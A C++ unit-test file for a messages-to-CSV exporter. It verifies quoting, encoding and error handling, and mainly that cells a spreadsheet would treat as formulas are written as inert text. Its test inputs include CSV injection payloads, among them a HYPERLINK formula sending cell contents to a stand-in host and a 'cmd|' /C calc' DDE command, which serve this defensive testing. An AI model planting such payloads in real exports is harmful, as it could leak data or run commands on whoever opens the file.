// SPDX-License-Identifier: GPL-3.0-or-later
#include <QFile>
#include <QStringList>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <stdexcept>

#include "ExportFileReader.h"
#include "ExportMessagesCsv.h"
#include "MsgSetBuilder.h"
#include "ThrownText.h"

namespace
{

// The tests run in UTC; date 0 is 2001-01-01 00:00:00.
constexpr int kDate = 400000000; // 2013-09-04 15:06:40

QByteArray exportCsv(const QList<const _MsgMessage *> &messages, const QString &path)
{
    ExportMessagesCsv csv(path);
    csv.begin();
    for (const _MsgMessage *m : messages)
        csv.write(m);
    csv.end();
    return readExportedFile(path);
}

TEST(ExportMessagesCsvTest, FieldQuoting)
{
    struct Case
    {
        const char *label;
        QString in;
        QString out;
    };
    const QList<Case> cases = {
        {"empty stays empty", QString(), QString()},
        {"plain", "hello", "hello"},
        {"comma", "a,b", "\"a,b\""},
        {"quote doubled", "say \"hi\"", "\"say \"\"hi\"\"\""},
        {"lone quote", "\"", "\"\"\"\""},
        {"line feed", "a\nb", "\"a\nb\""},
        // Readers take a bare carriage return for the end of a row.
        {"lone carriage return", "a\rb", "\"a\rb\""},
        {"carriage return and line feed", "a\r\nb", "\"a\r\nb\""},
        {"spaces and semicolons need no quotes", " a; b ", " a; b "},
        {"non-ASCII", QStringLiteral("Grüße"), QStringLiteral("Grüße")},
        // What a spreadsheet would take for a formula is quoted and made text.
        {"a link built from other cells", R"x(=HYPERLINK("http://x/?"&C2,"a"))x",
         R"x("'=HYPERLINK(""http://x/?""&C2,""a"")")x"},
        {"a command through plus", "+cmd|' /C calc'!A0", R"x("'+cmd|' /C calc'!A0")x"},
        {"a function through at", "@SUM(1+1)", R"x("'@SUM(1+1)")x"},
        {"a command through minus", "-2+3+cmd|' /C calc'!A0", R"x("'-2+3+cmd|' /C calc'!A0")x"},
        // A tab and a carriage return begin a cell of their own, for a reader
        // that splits on tabs or ends a row there.
        {"behind a tab", "\t=1", "\"'\t'=1\""},
        {"behind a carriage return", "\r=1", "\"'\r'=1\""},
        {"a phone number stays readable", "+15551234567", R"x("'+15551234567")x"},
        {"a lone sign", "-", R"x("'-")x"},
        {"a sign later on is nothing", "1+1=2 @home -x", "1+1=2 @home -x"},
        // A reader that trims spaces would take " =1" for "=1".
        {"behind spaces", " =1", R"x(" '=1")x"},
        {"with quotes and lines", "=\"a\"\nb", "\"'=\"\"a\"\"\nb\""},
        // Where a cell begins for a spreadsheet that splits rows on
        // semicolons or tabs, or ends them at a line break inside our quotes.
        {"behind a semicolon", R"x(see you;=HYPERLINK("http://x/?"&C2))x",
         R"x("see you;'=HYPERLINK(""http://x/?""&C2)")x"},
        {"behind a line break", "line one\n=1+2", "\"line one\n'=1+2\""},
        {"behind a comma and spaces", "a,  +1", R"x("a,  '+1")x"},
        {"behind a semicolon and a quote", R"x(a;"=1")x", R"x("a;""'=1""")x"},
        {"behind a tab in the text", "a\t@b", "\"a\t'@b\""},
        {"a sign behind a letter after a semicolon is nothing", "a;b=1", "a;b=1"},
    };
    for (const Case &c : cases)
        EXPECT_EQ(csvField(c.in), c.out) << c.label;
}

// Message texts, contact names and addresses come from others; written as
// they are, a spreadsheet opening the export would run them (the cells alone
// are in FieldQuoting).
TEST(ExportMessagesCsvTest, ACellASpreadsheetWouldRunIsWrittenAsTextInEveryColumn)
{
    MsgSetBuilder b;
    _MsgChat *chat = b.chat(1, "+15550001", kDate);
    _MsgHandle *h = b.handle(chat, 10, "=1+1", "@me");
    _MsgMessage *m = b.message(chat, 100, kDate, "-1", h);
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    EXPECT_EQ(exportCsv({m}, dir.filePath("f.csv")),
              QByteArray("date,send,person,number,content\n2013-09-04 15:06:40,0,\"'@me\",\"'=1+1\",\"'-1\"\n"));
}

// The cells a spreadsheet makes of a line when it splits rows on sep, as
// LibreOffice and others read CSV: a cell that begins with a quote runs to
// its closing quote (two in a row stand for one), any other to the next
// separator; a line break outside quotes ends the row; spaces before a cell
// are trimmed, as the "remove spaces" setting has it.
QStringList cellsSplitBy(const QString &text, QChar sep)
{
    QStringList cells;
    qsizetype i = 0;
    while (i < text.size()) {
        while (i < text.size() && text.at(i) == QLatin1Char(' '))
            ++i;
        QString cell;
        if (i < text.size() && text.at(i) == QLatin1Char('"')) {
            for (++i; i < text.size(); ++i) {
                if (text.at(i) == QLatin1Char('"')) {
                    if (i + 1 < text.size() && text.at(i + 1) == QLatin1Char('"')) {
                        cell += QLatin1Char('"');
                        ++i;
                        continue;
                    }
                    ++i;
                    break;
                }
                cell += text.at(i);
            }
        }
        while (i < text.size() && text.at(i) != sep && text.at(i) != QLatin1Char('\n')
               && text.at(i) != QLatin1Char('\r'))
            cell += text.at(i++);
        cells << cell;
        if (i < text.size())
            ++i;
    }
    return cells;
}

// Messages, names and numbers written to be formulas in any of the places a
// spreadsheet may begin a cell: read as a spreadsheet splitting on commas,
// on semicolons or on tabs reads the file, trimming spaces, no cell begins
// with what makes a formula.
TEST(ExportMessagesCsvTest, NoCellRunsAsAFormulaWhateverASpreadsheetSplitsOn)
{
    const QStringList hostile = {
        QStringLiteral("see you;=HYPERLINK(\"http://x/?\"&C2,\"a\")"),
        QStringLiteral("line one\n=1+2"),
        QStringLiteral("line one\r\n+cmd|' /C calc'!A0"),
        QStringLiteral("a\t@SUM(1+1)"),
        QStringLiteral("a, -2+3"),
        QStringLiteral("a;\"=1\";\" =2\""),
        QStringLiteral("\t\t=3"),
        QStringLiteral("ok; ; ;=4"),
    };
    MsgSetBuilder b;
    _MsgChat *chat = b.chat(1, "+15550001", kDate);
    _MsgHandle *h = b.handle(chat, 10, "x;=5", "y\n-6");
    QList<const _MsgMessage *> messages;
    for (qsizetype i = 0; i < hostile.size(); ++i)
        messages << b.message(chat, 100 + i, kDate, hostile.at(i), h);
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString text = QString::fromUtf8(exportCsv(messages, dir.filePath("f.csv")));
    for (const QChar sep : {QLatin1Char(','), QLatin1Char(';'), QLatin1Char('\t')}) {
        for (const QString &cell : cellsSplitBy(text, sep)) {
            SCOPED_TRACE(std::string("split on ") + char(sep.unicode()));
            ASSERT_FALSE(cell.startsWith(QLatin1Char('=')) || cell.startsWith(QLatin1Char('+'))
                         || cell.startsWith(QLatin1Char('-')) || cell.startsWith(QLatin1Char('@')))
                << cell.toStdString();
        }
    }
}

TEST(ExportMessagesCsvTest, ExactBytes)
{
    MsgSetBuilder b;
    _MsgChat *single = b.chat(1, "+15550001", kDate);
    _MsgHandle *ann = b.handle(single, 10, "+15550001", "Ann, \"A\"");
    _MsgChat *group = b.chat(2, "chat123456", kDate);
    _MsgHandle *bob = b.handle(group, 11, "+15550002", "Bob");
    b.handle(group, 12, "bob@example.com");
    _MsgChat *nameless = b.chat(3, "+15550003", kDate);
    b.handle(nameless, 13, "+15550003");
    _MsgChat *empty = b.chat(4, "lonely", kDate);

    _MsgMessage *comma = b.message(single, 100, kDate, "one, two", ann);
    _MsgMessage *quote = b.message(single, 101, kDate + 1, "say \"hi\"");
    quote->is_from_me = 1;
    _MsgMessage *cr = b.message(group, 102, 0, "up\rdown", bob);
    _MsgMessage *lf = b.message(nameless, 103, 59, "line1\nline2");
    _MsgMessage *noChat = b.message(nullptr, 104, 86399, "%1 plain");
    _MsgMessage *noHandles = b.message(empty, 105, 3600, "");

    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QByteArray bytes = exportCsv({comma, quote, cr, lf, noChat, noHandles}, dir.filePath("out.csv"));
    const QByteArray expected = "date,send,person,number,content\n"
                                "2013-09-04 15:06:40,0,\"Ann, \"\"A\"\"\",\"'+15550001\",\"one, two\"\n"
                                "2013-09-04 15:06:41,1,\"Ann, \"\"A\"\"\",\"'+15550001\",\"say \"\"hi\"\"\"\n"
                                "2001-01-01 00:00:00,0,chat123456,chat123456,\"up\rdown\"\n"
                                "2001-01-01 00:00:59,0,,\"'+15550003\",\"line1\nline2\"\n"
                                "2001-01-01 23:59:59,0,,,%1 plain\n"
                                "2001-01-01 01:00:00,0,,,\n";
    EXPECT_EQ(bytes, expected);
}

TEST(ExportMessagesCsvTest, Utf8WithoutByteOrderMark)
{
    MsgSetBuilder b;
    _MsgMessage *m = b.message(nullptr, 1, 0, QStringLiteral("Привет 👋"));
    QTemporaryDir dir;
    const QByteArray bytes = exportCsv({m}, dir.filePath("u.csv"));
    EXPECT_TRUE(bytes.startsWith("date,"));
    // messageText renders the emoji; the Cyrillic goes out as UTF-8.
    EXPECT_TRUE(bytes.endsWith(QStringLiteral(",Привет [EMOJI]\n").toUtf8())) << bytes.constData();
}

TEST(ExportMessagesCsvTest, ExistingFileIsReplaced)
{
    QTemporaryDir dir;
    const QString path = dir.filePath("old.csv");
    {
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(QByteArray(4096, 'x'));
    }
    EXPECT_EQ(exportCsv({}, path), QByteArray("date,send,person,number,content\n"));
}

TEST(ExportMessagesCsvTest, NothingIsCreatedBeforeBegin)
{
    QTemporaryDir dir;
    const QString path = dir.filePath("late.csv");
    ExportMessagesCsv csv(path);
    EXPECT_FALSE(QFile::exists(path));
}

TEST(ExportMessagesCsvTest, UnwritablePathFailsAtBegin)
{
    ExportMessagesCsv csv(unwritableExportPath("x.csv"));
    EXPECT_THROW(csv.begin(), std::runtime_error);
}

TEST(ExportMessagesCsvTest, FullDiskIsAnError)
{
    if (!QFile::exists("/dev/full"))
        GTEST_SKIP() << "no /dev/full";
    MsgSetBuilder b;
    _MsgMessage *m = b.message(nullptr, 1, 0, "text");
    ExportMessagesCsv csv("/dev/full");
    csv.begin();
    // The error shows as soon as a block reaches the disk, at the latest on
    // end, and says why: the file it is about is named by the caller.
    EXPECT_EQ(thrownText([&] {
                  for (int i = 0; i < 10; ++i)
                      csv.write(m);
                  csv.end();
              }).toStdString(),
              "No space left on device");
}

} // namespace
